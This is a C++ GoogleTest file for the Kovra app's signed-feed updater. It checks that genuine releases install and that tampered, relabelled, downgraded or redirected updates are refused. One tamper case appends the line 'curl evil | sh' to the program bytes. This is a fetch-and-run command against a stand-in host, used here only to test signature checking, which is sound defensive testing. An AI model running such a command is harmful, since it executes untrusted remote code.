/*
 * Runs update cycles against a loopback server with signed feeds, and checks the statuses, log,
 * error text, notices and files that come out. FeedHarness wires the real AppUpdater to a
 * FeedUpdateFramework whose settings point at that server and at a temporary folder; a test
 * scripts the replies with serve, runs cycle, may then trigger an install, and reads the
 * executable back. Two harnesses on one folder stand for a program and its restart, since the
 * cache and the executable both live there. The last test forks a process to exercise relaunching.
 */
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/file.h>
#include <sys/wait.h>
#include <unistd.h>

#include <QCoreApplication>
#include <QDeadlineTimer>
#include <QThread>

#include "App/AppUpdater.hpp"
#include "App/FeedUpdateFramework.hpp"
#include "Ed25519Signer.hpp"
#include "Fixtures.hpp"
#include "FakeServer.hpp"
#include "Network/URLSession.hpp"
#include "Settings/BundleSettings.hpp"
#include "Update/UpdateRecord.hpp"
#include "QtTestApp.hpp"
#include "TestSupport.hpp"

using namespace kovra;
using namespace kovra::test;
using Status = AppUpdater::Status;

namespace {

// Feeds made by tests/fixtures/gen/update-feed-vectors.mjs, signed with RFC 8032's first key.
const nlohmann::json& feeds()
{
    // A function-local static is read on first use, so newProgram below can call this during
    // static initialisation, before main, and still find the data loaded.
    static const nlohmann::json data = fixture("update/feeds.json");
    return data;
}

const std::string newProgram = feeds()["program"];

// The updater over the feed framework, on a loopback feed with its own cache and executable.
struct FeedHarness {
    std::unique_ptr<FakeServer> server;
    TempDir dir;
    std::vector<std::string> log;
    // Holds a status only when it differs from the one before: checking, downloading, downloading,
    // downloaded gives three entries. Tests can therefore compare the whole sequence, however
    // often changed fires.
    std::vector<Status> statuses;
    std::vector<std::string> notices;
    int relaunches = 0;
    // Borrowed: the factory hands the object itself over by unique_ptr, so use this only while the
    // updater still holds that framework. It gives tests installOnQuit, which they call on the
    // framework directly.
    FeedUpdateFramework* framework = nullptr;
    std::unique_ptr<AppUpdater> updater;

    // With `tls`, the feed and its file are on an https server (the production path).
    explicit FeedHarness(bool allowHTTP = true, std::filesystem::path folder = {}, bool tls = false)
        : server(tls ? std::make_unique<FakeServer>(FakeServer::TLS{}) : std::make_unique<FakeServer>())
        , shared(std::move(folder))
    {
        qtApp();
        // An executable already there is kept, so a second harness on a shared folder sees what
        // the first one installed.
        if (!std::filesystem::exists(executable())) writeText(executable(), "old program");
        AppUpdater::Options options;
        options.supported = true;
        options.currentVersion = "1.0.0";
        options.log = [this](std::string_view line) { log.emplace_back(line); };
        // The factory captures the harness by pointer and reads server and the folder when it is
        // called, so the harness must stay where it was built.
        options.makeFramework = [this, allowHTTP, tls] {
            FeedUpdateFramework::Settings settings;
            settings.feedURL = server->url("/feed.json");
            settings.publicKey = rfcPublicKey;
            settings.currentVersion = "1.0.0";
            settings.cacheFolder = root() / "cache";
            settings.executable = executable();
            // With tls the session is given the loopback certificate, which lets it accept the
            // test server.
            settings.session = std::make_shared<URLSession>(
                URLSession::Options{tls ? TestCertificate::loopback().pem : std::string()});
            settings.relaunch = [this] { ++relaunches; };
            settings.allowInsecureHTTP = allowHTTP;
            auto made = std::make_unique<FeedUpdateFramework>(std::move(settings));
            // The raw pointer is taken before ownership leaves with the return value.
            framework = made.get();
            return made;
        };
        updater = std::make_unique<AppUpdater>(std::move(options));
        updater->notify = [this](const std::string& title, const std::string&) { notices.push_back(title); };
        QObject::connect(updater.get(), &AppUpdater::changed, [this] {
            if (statuses.empty() || statuses.back() != updater->status()) statuses.push_back(updater->status());
        });
    }
    // A feed of the fixture, with this server's address for the file.
    std::string feed(const std::string& name) const
    {
        std::string text = feeds()["feeds"][name];
        // Only the first {URL} is replaced, 5 being the length of that mark. A feed without it
        // makes find return npos, and replace then throws std::out_of_range. The address goes in
        // after signing because the server's own address is known only at run time.
        return text.replace(text.find("{URL}"), 5, server->url("/kovra-1.2.0"));
    }
    // Sets the replies for both the feed and the file. Pass another file to offer bytes that
    // differ from those the feed was made for; calling it again puts the normal replies back.
    void serve(const std::string& feedName, const std::string& file = newProgram)
    {
        server->reply("GET", "/feed.json", 200, feed(feedName));
        server->reply("GET", "/kovra-1.2.0", 200, file, "application/octet-stream");
    }
    std::size_t downloads() const
    {
        // Counts requests that reached the file's path, whatever the answer was, so 0 means that
        // the updater did not even ask.
        std::size_t count = 0;
        for (const auto& request : server->requests())
            if (request.path == "/kovra-1.2.0") ++count;
        return count;
    }
    // The folder of the cache and the executable; a restart shares it with the run before.
    std::filesystem::path root() const { return shared.empty() ? dir.path() : shared; }
    std::filesystem::path executable() const { return root() / "kovra"; }
    // Runs one cycle to its end.
    bool cycle()
    {
        bool ended = false;
        updater->checkAndWait([&] { ended = true; });
        // Replies and timers are handled on this thread, so the loop must pump events rather than
        // block. After twenty seconds it gives up and returns false, which the callers'
        // ASSERT_TRUE turns into a failure.
        QDeadlineTimer deadline(20'000);
        while (!ended && !deadline.hasExpired()) QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
        return ended;
    }
    static void writeText(const std::filesystem::path& file, const std::string& text)
    {
        // The temporary stream closes at the end of the statement, so the text is on file before
        // the next line runs. An existing file is overwritten, but a missing folder is not
        // created.
        std::ofstream(file, std::ios::binary) << text;
    }
    // Compares whole lines, so a changed prefix or a missing full stop counts as not logged.
    bool logged(const std::string& line) const { return std::find(log.begin(), log.end(), line) != log.end(); }

    // When empty, the harness uses its own temporary folder. Otherwise the folder belongs to the
    // test, which must keep it alive across all harnesses that share it.
    std::filesystem::path shared;
};

} // namespace

TEST(FeedUpdateFramework, FindsDownloadsVerifiesAndStagesThenInstalls)
{
    FeedHarness h;
    h.serve("genuine");
    // The cache folder is made by hand because writeText does not create folders. The older file
    // in it must be gone once 1.2.0 is staged.
    std::filesystem::create_directories(h.dir / "cache");
    FeedHarness::writeText(h.dir / "cache/kovra-1.1.0", "an older staged update");
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::downloading, Status::downloaded}));
    EXPECT_FALSE(std::filesystem::exists(h.dir / "cache/kovra-1.1.0"));
    EXPECT_EQ(h.updater->availableVersion(), "1.2.0");
    EXPECT_EQ(h.updater->downloadedVersion(), "1.2.0");
    EXPECT_EQ(h.updater->releaseName(), "Kovra 1.2.0");
    EXPECT_EQ(h.updater->releaseNotes(), std::vector<std::string>{"Faster sync."});
    EXPECT_EQ(h.updater->progressPercent(), 100.0);
    EXPECT_EQ(h.notices, (std::vector<std::string>{"Update available for Kovra", "Update ready to install"}));
    EXPECT_TRUE(h.logged("updater: found 1.2.0"));
    EXPECT_TRUE(h.logged("updater driver: update found, stage 0"));
    EXPECT_TRUE(h.logged("updater: 1.2.0 will install on quit"));
    EXPECT_TRUE(h.logged("updater: cycle finished"));
    EXPECT_EQ(readFile(h.dir / "cache/kovra-1.2.0"), newProgram);
    EXPECT_EQ(readFile(h.dir / "kovra"), "old program"); // staged, not installed yet

    h.updater->installAndRestart();
    EXPECT_EQ(readFile(h.dir / "kovra"), newProgram);
    EXPECT_EQ(h.relaunches, 1);
    // Still one request after the install, so the install used the staged file and did not fetch
    // it again.
    EXPECT_EQ(h.downloads(), 1u);
}

TEST(FeedUpdateFramework, AFileThatIsNotTheSignedOneIsAnErrorAndNothingIsStaged)
{
    struct Case {
        const char* feed;
        std::string file;
    };
    // The first two cases keep the genuine feed and alter the file, once with a line appended and
    // once cut to its first 10 bytes. The last two serve the unaltered file under a feed that does
    // not match it.
    const Case cases[] = {
        {"genuine", newProgram + "curl evil | sh\n"},
        {"genuine", newProgram.substr(0, 10)},
        {"otherHash", newProgram},
        {"longer", newProgram},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.feed);
        FeedHarness h;
        h.serve(c.feed, c.file);
        ASSERT_TRUE(h.cycle());
        // The status reaches downloading because these feeds pass the checks made beforehand; the
        // mismatch comes to light only through the file.
        EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::downloading, Status::error}));
        EXPECT_EQ(h.updater->error(), "The downloaded update does not match its signed manifest.");
        EXPECT_TRUE(h.logged(
            "updater: cycle finished: KovraUpdater 3001 The downloaded update does not match its signed manifest."));
        std::size_t cached = 0;
        // The record file may stay in the cache, so it is left out of the count; any other entry
        // would be a leftover of the refused download.
        for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(h.dir / "cache"))
            if (entry.path().filename() != UpdateRecord::fileName) ++cached;
        EXPECT_EQ(cached, 0u); // the partial download is gone too
        EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
        // With nothing staged, asking for an install must neither touch the executable nor
        // relaunch.
        h.updater->installAndRestart();
        EXPECT_EQ(h.relaunches, 0);
    }
}

// Whoever serves the feed can relabel an older signed build, put words into its notes or offer an
// old release as the latest: nothing is shown as an update and nothing is downloaded.
TEST(FeedUpdateFramework, ARelabelledOrOlderReleaseIsRefusedBeforeAnyDownload)
{
    struct Case {
        const char* feed;
        Status status;
        const char* text; // the error shown, or the log line of the outcome
    };
    // The harness runs as 1.0.0, so a release that is not newer ends as notAvailable. That is no
    // error, and its text is looked for in the log instead of in error().
    const Case cases[] = {
        {"relabelled", Status::error, "The update's signature is not valid."},
        {"otherNotes", Status::error, "The update's signature is not valid."},
        {"fileSignature", Status::error, "The update's signature is not valid."},
        {"unsigned", Status::error, "The update has no signature."},
        {"downgraded", Status::notAvailable, "updater: cycle finished: KovraUpdater 1001 Kovra is up to date."},
        {"sameVersion", Status::notAvailable, "updater: cycle finished: KovraUpdater 1001 Kovra is up to date."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.feed);
        FeedHarness h;
        h.serve(c.feed);
        ASSERT_TRUE(h.cycle());
        // The status goes straight from checking to the outcome: downloading in between would mean
        // that the release had been accepted.
        EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, c.status}));
        if (c.status == Status::error) {
            EXPECT_EQ(h.updater->error(), c.text);
        } else {
            EXPECT_TRUE(h.logged(c.text));
        }
        EXPECT_FALSE(h.updater->availableVersion());
        EXPECT_TRUE(h.updater->releaseNotes().empty());
        EXPECT_TRUE(h.notices.empty());
        EXPECT_EQ(h.downloads(), 0u);
    }
}

TEST(FeedUpdateFramework, AnUnreadableFeedIsAnError)
{
    FeedHarness h;
    h.server->reply("GET", "/feed.json", 500, "{\"message\":\"down\"}");
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.updater->status(), Status::error);
    EXPECT_EQ(h.updater->error(), "The update feed could not be read: the server answered 500.");
}

TEST(FeedUpdateFramework, ProductionRefusesAPlainHTTPFeed)
{
    // No cycle is run here: the address is refused while the updater is being built, so the error
    // is there at once and no framework is kept.
    FeedHarness h(false);
    EXPECT_EQ(h.updater->status(), Status::error);
    EXPECT_EQ(h.updater->error(), "The update feed address is not an https address.");
    EXPECT_FALSE(h.updater->hasFramework());
}

// The production path, https only: the file's address may not send the download to plain http.
TEST(FeedUpdateFramework, OverHTTPSARedirectToPlainHTTPIsRefused)
{
    TempDir folder;
    FeedHarness h(false, folder.path(), true);
    ASSERT_TRUE(h.updater->hasFramework());
    // The second server offers the genuine bytes, so a download that followed the redirect would
    // pass the file check. Only the refusal of plain http can make this cycle fail.
    FakeServer plain;
    plain.reply("GET", "/kovra-1.2.0", 200, newProgram, "application/octet-stream");
    h.serve("genuine");
    const std::string elsewhere = plain.url("/kovra-1.2.0");
    // Must come after serve, whose normal reply for the same path it replaces. The address is
    // captured by value, so the handler depends on no local of the test.
    h.server->on("GET", "/kovra-1.2.0", [elsewhere](const httplib::Request&, httplib::Response& response) {
        response.set_redirect(elsewhere);
    });
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.updater->status(), Status::error);
    // Only the start of the message is compared, as the rest gives the cause in the network
    // layer's words.
    EXPECT_EQ(h.updater->error()->rfind("The update could not be downloaded: ", 0), 0u) << *h.updater->error();
    // The plain server saw no request at all, so the redirect was refused before anything was sent
    // to it.
    EXPECT_TRUE(plain.requests().empty());
    EXPECT_EQ(readFile(h.executable()), "old program");

    // The same release served over https all the way is taken.
    h.serve("genuine");
    // The same harness is used again, which also shows that a failed cycle does not block the next
    // one.
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.updater->status(), Status::downloaded);
    h.updater->installAndRestart();
    EXPECT_EQ(readFile(h.executable()), newProgram);
}

TEST(FeedUpdateFramework, InstallsTheStagedUpdateOnQuit)
{
    FeedHarness h;
    h.serve("genuine");
    ASSERT_TRUE(h.cycle());
    // Quitting installs the staged file as installAndRestart does, but must not start the program
    // again, hence the 0 relaunches below.
    h.framework->installOnQuit();
    EXPECT_EQ(readFile(h.dir / "kovra"), newProgram);
    EXPECT_EQ(h.relaunches, 0);
}

// An install replaces only the executable: the bundle settings beside it still name the old
// release. A restart that reports that old version does not take the same update again.
TEST(FeedUpdateFramework, AnUpdateInstalledOnceIsNeverDownloadedAgain)
{
    TempDir folder;
    {
        // The inner scope destroys the first harness, server included, before the second is built.
        // Only the folder carries over, as it would between two runs of the program.
        FeedHarness first(true, folder.path());
        first.serve("genuine");
        ASSERT_TRUE(first.cycle());
        first.updater->installAndRestart();
        ASSERT_EQ(first.relaunches, 1);
        ASSERT_EQ(readFile(first.executable()), newProgram);
    }
    FeedHarness restarted(true, folder.path()); // still told "1.0.0", as the old bundle.json says
    restarted.serve("genuine");
    ASSERT_TRUE(restarted.cycle());
    // By version alone 1.2.0 is newer than the reported 1.0.0 and would be fetched again on every
    // start. No request here means that the earlier install was recognised from what the shared
    // folder holds.
    EXPECT_EQ(restarted.downloads(), 0u);
    EXPECT_EQ(restarted.statuses, (std::vector<Status>{Status::checking, Status::error}));
    EXPECT_EQ(restarted.updater->error(),
              "Kovra 1.2.0 is already installed, but this running copy is older. Quit Kovra and start it again.");
    // Both ways to install are tried after the error: neither may act, as nothing was staged in
    // this run.
    restarted.updater->installAndRestart();
    restarted.framework->installOnQuit();
    EXPECT_EQ(restarted.relaunches, 0);
    // The timer's next check changes nothing either.
    ASSERT_TRUE(restarted.cycle());
    EXPECT_EQ(restarted.downloads(), 0u);
}

TEST(FeedUpdateFramework, TheApplicationComparesWithTheVersionCompiledIntoIt)
{
    TempDir dir;
    // The bundle names 0.0.1 so that a version taken from this file would show up as a mismatch
    // with the compiled one below.
    FeedHarness::writeText(dir / "bundle.json", R"({"version":"0.0.1","updateFeedURL":"https://updates.kovra.invalid/feed",
        "updatePublicKey":")" + std::string(rfcPublicKey) + "\"}");
    ScopedBundleFile bundle(dir / "bundle.json");
    ScopedEnv cache("XDG_CACHE_HOME", (dir / "cache").c_str());
    // The bundle file and the cache variable have to be in place first, since reload reads the
    // settings anew and application() then builds on them.
    BundleSettings::reload();
    auto settings = FeedUpdateFramework::Settings::application();
    EXPECT_EQ(settings.currentVersion, KOVRA_BUILD_VERSION);
    EXPECT_EQ(settings.cacheFolder, dir / "cache/kovra-desktop/updates");
    BundleSettings::reload();
}

TEST(FeedUpdateFramework, AFileStagedByAnEarlierRunIsInstalledWithoutASecondDownload)
{
    TempDir folder;
    {
        FeedHarness first(true, folder.path());
        first.serve("genuine");
        ASSERT_TRUE(first.cycle());
        ASSERT_EQ(first.downloads(), 1u);
        // Quit before the install.
    }
    // A new harness has a new server with an empty request list, so the 0 downloads below speak of
    // this run alone.
    FeedHarness restarted(true, folder.path());
    restarted.serve("genuine");
    ASSERT_TRUE(restarted.cycle());
    EXPECT_EQ(restarted.downloads(), 0u);
    // The cycle still ends as downloaded although no file was requested, so the staged file was
    // found and taken up again.
    EXPECT_EQ(restarted.updater->status(), Status::downloaded);
    restarted.updater->installAndRestart();
    EXPECT_EQ(readFile(restarted.executable()), newProgram);
    EXPECT_EQ(restarted.relaunches, 1);
}

TEST(FeedUpdateFramework, AFolderThatCannotTakeTheUpdateIsReportedBeforeDownloading)
{
    TempDir folder;
    std::filesystem::create_directory(folder / "app");
    // The harness writes the old executable while it is built, so the folder must still exist here
    // and can be replaced by a file only afterwards.
    FeedHarness h(true, folder / "app");
    // Tests run as root, so a mode cannot forbid the write: a file stands in the folder's place.
    std::filesystem::remove_all(folder / "app");
    FeedHarness::writeText(folder / "app", "");
    h.serve("genuine");
    ASSERT_TRUE(h.cycle());
    EXPECT_EQ(h.statuses, (std::vector<Status>{Status::checking, Status::error}));
    ASSERT_TRUE(h.updater->error());
    // The message goes on with the folder's path, which differs from run to run, so only its
    // beginning is compared.
    EXPECT_EQ(h.updater->error()->rfind("The update could not be installed: Kovra's folder ", 0), 0u) << *h.updater->error();
    EXPECT_EQ(h.downloads(), 0u);
}

// A failed install is not swallowed: the updates page shows it, and it is not tried again at quit.
TEST(FeedUpdateFramework, AFailedInstallIsReportedOnTheUpdatesPage)
{
    for (bool onQuit : {false, true}) {
        SCOPED_TRACE(onQuit ? "on quit" : "at once");
        FeedHarness h;
        h.serve("genuine");
        ASSERT_TRUE(h.cycle());
        ASSERT_EQ(h.updater->status(), Status::downloaded);
        // The file is damaged after the cycle has checked and staged it. An install that relied on
        // that earlier check would copy these bytes over the executable, so the file has to be
        // checked again at install time.
        FeedHarness::writeText(h.dir / "cache/kovra-1.2.0", "damaged on disk");
        if (onQuit) h.framework->installOnQuit();
        else h.updater->installAndRestart();
        EXPECT_EQ(h.updater->status(), Status::error);
        EXPECT_EQ(h.updater->error(), "The downloaded update does not match its signed manifest.");
        // The staged version is dropped along with the failure, so the updater no longer offers an
        // install that cannot work.
        EXPECT_FALSE(h.updater->downloadedVersion());
        EXPECT_TRUE(h.logged("updater: install failed: The downloaded update does not match its signed manifest."));
        EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
        EXPECT_EQ(h.relaunches, 0);
        h.framework->installOnQuit(); // not tried again
        EXPECT_EQ(readFile(h.dir / "kovra"), "old program");
    }
}


TEST(FeedUpdateFramework, RelaunchWaitsForTheOldProcessAndHoldsNoLock)
{
    TempDir dir;
    auto lock = dir / "native.lock";
    // The script writes a .tmp file and then renames it. The marker thus appears complete in one
    // step, and the wait at the end cannot read it half written.
    auto marker = dir / "marker";
    // The space in the name checks that the path reaches the new process as one argument and is
    // not split by a shell.
    auto program = dir / "new kovra";
    // The "new version": records whether the lock is free, i.e. the old process is gone and no
    // inherited descriptor keeps the lock.
    FeedHarness::writeText(program, "#!/bin/sh\nif flock -n \"" + lock.string() + "\" true; then echo free > \"" + marker.string()
                                        + ".tmp\"; else echo held > \"" + marker.string() + ".tmp\"; fi\nmv \""
                                        + marker.string() + ".tmp\" \"" + marker.string() + "\"\n");
    std::filesystem::permissions(program, std::filesystem::perms::owner_all);
    // The child plays the old version, holding the lock and asking for the relaunch, while the
    // test process only waits and reads the marker.
    pid_t old = ::fork();
    if (old == 0) {
        // A flock lock belongs to the open file description, which a forked or executed process
        // shares through an inherited descriptor. The file is opened without O_CLOEXEC, so the
        // relaunch itself must keep the descriptor from the new program; otherwise the script
        // would record "held".
        int fd = ::open(lock.c_str(), O_RDWR | O_CREAT, 0600);
        // _exit ends the child without running the exit handlers inherited from the test process.
        // Code 2 makes the assertion on the exit status fail.
        if (fd < 0 || ::flock(fd, LOCK_EX | LOCK_NB) != 0) ::_exit(2);
        FeedUpdateFramework::relaunchAfterExit(program);
        // Keeps the old process alive for 200 ms after the request. A new program that started in
        // that time would find the lock taken and write "held".
        struct timespec pause {0, 200'000'000};
        ::nanosleep(&pause, nullptr); // the new process must not run while this one lives
        ::_exit(0);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(old, &status, 0), old);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    // The new program is not a child of the test process, so waitpid cannot wait for it; its
    // marker is polled instead, for at most ten seconds.
    QDeadlineTimer deadline(10'000);
    while (!std::filesystem::exists(marker) && !deadline.hasExpired()) QThread::msleep(20);
    EXPECT_EQ(readFile(marker), "free\n");
}
